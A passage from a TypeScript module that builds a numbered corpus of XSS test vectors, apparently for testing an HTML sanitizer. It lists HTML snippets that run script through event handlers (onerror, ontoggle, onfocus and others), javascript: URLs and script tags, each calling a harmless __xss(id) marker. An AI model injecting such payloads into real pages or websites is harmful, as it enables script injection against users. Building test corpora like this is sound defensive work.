  ["misc", '<dialog open onclose="§"><form method="dialog"><button>x</button></form></dialog>'],
  ["misc", '<details open ontoggle="§"><summary>s</summary></details>'],
  ["misc", '<div popover id="p" onbeforetoggle="§">p</div><button popovertarget="p">go</button>'],
  ["misc", '<div is="x-evil" onclick="§">is</div>'],
  ["misc", '<div data-x="javascript:§">data</div>'],
  ["misc", '<div aria-label="x" onfocus="§" tabindex="0" autofocus>aria</div>'],
  ["misc", '<img src="x" onerror="§" loading="lazy" fetchpriority="high">'],
  ["misc", '<video><source onerror="§"></video>'],
  ["misc", '<audio src="x" onerror="§"></audio>'],
  ["misc", '<marquee onstart="§">m</marquee>'],
  ["misc", '<bgsound src="javascript:§">'],
  ["misc", '<xss onclick="§" style="display:block">custom</xss>'],
  ["misc", '<img src="x" onerror="&#95;&#95;xss(1)" alt="x">'],
  ["misc", "<img src=1 onerror=§><img src=2 onerror=§><img src=3 onerror=§>"],
  ["misc", "<div>ok</div><script>§</script><div>ok</div>"],
];

/**
 * The order of these groups decides the ids, because an entry's index here becomes its number.
 * `scripts` has 28 entries and takes 0 to 27, `handlers` takes 28 to 246, `urls` takes 247 to 495,
 * and `foreign` begins at 496. An entry added in the middle raises the number of everything after
 * it, so an id noted down elsewhere no longer points to the same vector; one added at the end of
 * `links` leaves the others as they are. A new group has no effect until it is spread in here,
 * since the exported list is built from this array alone.
 */
const RAW: readonly Raw[] = [
  ...scripts,
  ...handlers,
  ...urls,
  ...foreign,
  ...mutation,
  ...broken,
  ...styles,
  ...frames,
  ...forms,
  ...documentLevel,
  ...links,
];

/**
 * Numbers the entries and fills in the markers once, when the module is loaded. The first handler
 * entry has index 28, so its attribute reads `onerror="__xss(28)"`; the first address entry has
 * 247 and reads `href="javascript:__xss(247)"`. `replaceAll` matters because a text may repeat the
 * marker: the three images in one `misc` vector all report the same number. The call has no quotes
 * or blanks, so it fits unquoted, single-quoted and double-quoted values alike. The two
 * replacements can run in either order, since neither inserts the other's marker. Labels repeat
 * across vectors, so only `id` identifies one.
 */
export const XSS_VECTORS: readonly XssVector[] = RAW.map(([kind, html], id) => ({
  id,
  kind,
  html: html.replaceAll("§", `__xss(${id})`).replaceAll("¤", `alert(${id})`),
}));
